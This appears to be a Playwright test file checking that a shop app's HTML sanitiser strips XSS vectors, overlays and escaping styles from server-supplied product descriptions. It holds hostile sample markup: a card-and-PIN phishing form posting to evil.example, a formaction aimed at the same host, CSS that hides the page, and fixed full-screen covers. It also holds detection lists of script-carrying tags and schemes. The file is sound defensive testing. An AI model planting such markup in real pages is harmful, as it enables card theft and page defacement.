import { Page } from '@playwright/test';
import { xssVectors } from './fixtures/xss-vectors';
import { expect, test } from './support/fixtures';
import { chooseQuantity, detailPage, expectAdded, openAsGuest } from './support/catalogue';
import { recordXss } from './support/script-recorder';
import { injectFault } from './support/shop';

const HARNESS = '/test-harness/safe-html';
const OUTPUT = '[data-testid="safe-html-output"]';

const SHOP_ACCORDION =
  '<div class="m-faq-outer"><div class="m-faq-single">' +
  '<input type="checkbox" id="faq1" class="hidden"><label for="faq1">Q</label>' +
  '<div class="m-faq-content">A</div></div></div>';
const TAP_TARGET = '<div class="promo" data-url="https://example.com/x">Open</div>';

async function openHarness(page: Page, html: string): Promise<void> {
  // The page's timers and frames then run when `poke` moves its clock on, not in real time.
  await page.clock.install();
  await page.addInitScript((given) => {
    // A returning visitor: with no language stored the start-up would open the language page.
    localStorage.setItem('preferred_language', 'en_US');
    (window as { __harnessHtml?: string }).__harnessHtml = given;
  }, html);
  await page.goto(HARNESS);
  await expect(page.locator(OUTPUT)).toBeAttached();
  // The app's loading overlay (shown while the dictionary loads) would swallow every tap.
  await expect(page.locator('ion-loading')).toHaveCount(0);
}

/** Hovers, focuses and taps everything shown; the timers and frames it starts run at once. */
async function poke(page: Page): Promise<void> {
  await page.clock.runFor(200);
  const elements = await page.locator(`${OUTPUT} *`).all();
  for (const element of elements.slice(0, 25)) {
    // A sanitised form may submit and reload the page; the remaining steps then simply fail.
    await element.hover({ timeout: 300, force: true }).catch(() => undefined);
    await element.focus({ timeout: 300 }).catch(() => undefined);
    // A plain web link would only take the test away from the harness.
    const webLink = await element
      .evaluate(
        (node) => node instanceof HTMLAnchorElement && /^https?:$/.test(node.protocol),
        undefined,
        { timeout: 300 },
      )
      .catch(() => false);
    if (webLink) continue;
    await element.click({ timeout: 300, force: true }).catch(() => undefined);
  }
  for (let i = 0; i < 3; i++) await page.keyboard.press('Tab').catch(() => undefined);
  await page.clock.runFor(300);
}

/** Elements and attributes in the shown markup that could still run script. */
async function scriptCarriers(page: Page): Promise<string[]> {
  return page.locator(OUTPUT).evaluate((root) => {
    const carriers = ['script', 'iframe', 'frame', 'object', 'embed', 'base', 'meta', 'link'];
    const found: string[] = [];
    for (const element of Array.from(root.querySelectorAll('*'))) {
      const tag = element.localName;
      if (carriers.includes(tag)) found.push(`<${tag}>`);
      for (const attribute of Array.from(element.attributes)) {
        const name = attribute.name.toLowerCase();
        // Browsers ignore control characters and blanks inside a scheme. A script address in
        // a style value is left to the run check: no current engine runs it.
        const value = Array.from(attribute.value)
          .filter((char) => char.charCodeAt(0) > 0x20)
          .join('')
          .toLowerCase();
        const scriptAddress =
          name !== 'style' &&
          (/(javascript|vbscript):/.test(value) || value.startsWith('data:text/html'));
        if (name.startsWith('on') || scriptAddress) {
          found.push(`${tag}[${name}]`);
        }
      }
    }
    return found;
  });
}

test.describe('server HTML through the sanitiser', () => {
  for (const vector of xssVectors) {
    test(`runs nothing of ${vector.id}`, async ({ page }) => {
      const calls = await recordXss(page);
      await openHarness(page, vector.html);
      await poke(page);

      expect(calls).toEqual([]);
      await expect(page).toHaveURL(new RegExp(HARNESS));
      expect(await scriptCarriers(page)).toEqual([]);
    });
  }

  test('keeps the shop accordion working and the tap targets in place', async ({ page }) => {
    await openHarness(page, SHOP_ACCORDION + TAP_TARGET);
    const output = page.locator(OUTPUT);

    const toggle = output.locator('input#faq1');
    await expect(toggle).toHaveAttribute('type', 'checkbox');
    await expect(toggle).toHaveClass('hidden');
    await expect(output.locator('.m-faq-outer .m-faq-single .m-faq-content')).toHaveText('A');
    await expect(toggle).not.toBeChecked();
    await output.locator('label[for="faq1"]').click();
    await expect(toggle).toBeChecked();

    await expect(output.locator('div.promo')).toHaveAttribute('data-url', 'https://example.com/x');
  });
});

/**
 * What of the shown markup reaches beyond its block: style sheets, forms and controls (a toggle
 * that could be submitted included), anything drawn fixed to the screen, and a page around it
 * that the markup has hidden.
 */
async function escapes(page: Page): Promise<string[]> {
  return page.locator(OUTPUT).evaluate((root) => {
    const found: string[] = [];
    for (const element of Array.from(root.querySelectorAll('*'))) {
      const tag = element.localName;
      if (['style', 'link', 'form', 'button', 'select', 'textarea'].includes(tag)) {
        found.push(`<${tag}>`);
      }
      if (element instanceof HTMLInputElement) {
        if (!['checkbox', 'radio'].includes(element.type)) found.push(`input[${element.type}]`);
        for (const name of ['name', 'form', 'formaction']) {
          if (element.hasAttribute(name)) found.push(`input[${name}]`);
        }
      }
      const position = getComputedStyle(element).position;
      if (position === 'fixed' || position === 'sticky') found.push(`${tag} ${position}`);
    }
    for (const outside of ['ion-content', 'ion-app', 'body']) {
      const element = document.querySelector(outside);
      if (element && getComputedStyle(element).display === 'none') found.push(`${outside} hidden`);
    }
    return found;
  });
}

const ESCAPES: [string, string][] = [
  [
    'a style sheet that hides the add bar and the bag',
    '<style>ion-footer, app-bag ion-content, ion-content{display:none!important}</style><p>x</p>',
  ],
  ['a style sheet inside a picture', '<svg><style>ion-content{display:none}</style></svg>'],
  [
    'a linked style sheet',
    '<link rel="stylesheet" href="data:text/css,ion-content%7Bdisplay:none%7D"><p>x</p>',
  ],
  [
    'a form asking for a card',
    '<form action="https://evil.example/collect" method="post"><label>Card <input name="card">' +
      '</label><input type="password" name="pin"><select name="bank"><option>BCA</option>' +
      '</select><textarea name="note"></textarea><button>Verify</button>' +
      '<input type="submit" value="Send"></form>',
  ],
  [
    'a toggle that could be sent',
    '<input type="checkbox" id="t1" name="card" form="outside" formaction="https://evil.example">' +
      '<label for="t1">Toggle</label>',
  ],
  [
    'a cover fixed to the screen',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Cover</div>',
  ],
  [
    'a fixed cover behind an escape',
    '<div style="position:fix\\65 d !important;inset:0;z-index:99999">Cover</div>',
  ],
  ['a sticky bar', '<div style="position:sticky;top:0;z-index:99999">Bar</div>'],
];

test.describe('server HTML stays inside its block', () => {
  for (const [name, html] of ESCAPES) {
    test(`keeps ${name} inside its block`, async ({ page }) => {
      await openHarness(page, html);
      await page.clock.runFor(200);
      await expect(page).toHaveURL(new RegExp(HARNESS));
      expect(await escapes(page)).toEqual([]);
    });
  }
});

test('a product description can neither hide the add bar and the bag nor ask for anything', async ({
  page,
  request,
}) => {
  const path = '/custom/productDetail/CAP-RISTRETTO-FORTE';
  const answer = await (await request.get(`/rest/en_US/V1${path}`)).json();
  answer.records[0].product_information.mobile_description =
    '<style>ion-footer, app-bag ion-content{display:none!important}</style>' +
    '<form action="https://evil.example/collect"><input name="card" placeholder="Card number">' +
    '<button>Verify</button></form>' +
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Cover</div>' +
    '<p>Dark and intense.</p>';
  await injectFault(request, { path, status: 200, body: answer });

  await openAsGuest(page, '/product-detail/CAP-RISTRETTO-FORTE');
  const view = detailPage(page);
  const description = view.locator('.description');
  await expect(description.getByText('Dark and intense.')).toBeVisible();
  await expect(description.locator('style, form, input, button')).toHaveCount(0);
  await expect(description.getByText('Cover')).not.toHaveCSS('position', 'fixed');

  const addBar = view.getByRole('button', { name: /Add To Basket/ });
  await expect(addBar).toBeVisible();
  await chooseQuantity(page, addBar, 10);
  await expectAdded(page, view, 10);
  await view.getByRole('button', { name: 'Shopping bag, 10 items' }).click();
  const bag = page.locator('app-bag');
  await expect(bag.locator('ion-content')).toBeVisible();
  await expect(bag.getByText('Ristretto Forte').first()).toBeVisible();
});

// Proves the check sees each of them reach out when the markup goes in unsanitised.
test.describe('the escape check', () => {
  for (const [name, html] of ESCAPES) {
    test(`sees ${name} reach out when unsanitised`, async ({ page }) => {
      await openHarness(page, '');
      await page.locator(OUTPUT).evaluate((root, given) => {
        root.innerHTML = given;
      }, html);
      await page.clock.runFor(200);
      expect(await escapes(page)).not.toEqual([]);
    });
  }
});

// Proves the recorder sees the vectors when they do run: the same markup, written into the page
// with no sanitiser in between, must fire, and be seen as soon as `poke` is done, the moment the
// sanitised runs above are checked.
test.describe('the injection recorder', () => {
  for (const vector of xssVectors.filter((candidate) => candidate.firesRaw)) {
    test(`sees ${vector.id} run when unsanitised`, async ({ page }) => {
      const calls = await recordXss(page);
      await openHarness(page, '');
      await page.locator(OUTPUT).evaluate((root, html) => {
        root.innerHTML = html;
      }, vector.html);
      await poke(page);

      expect(calls).toContain(vector.id);
    });
  }
});
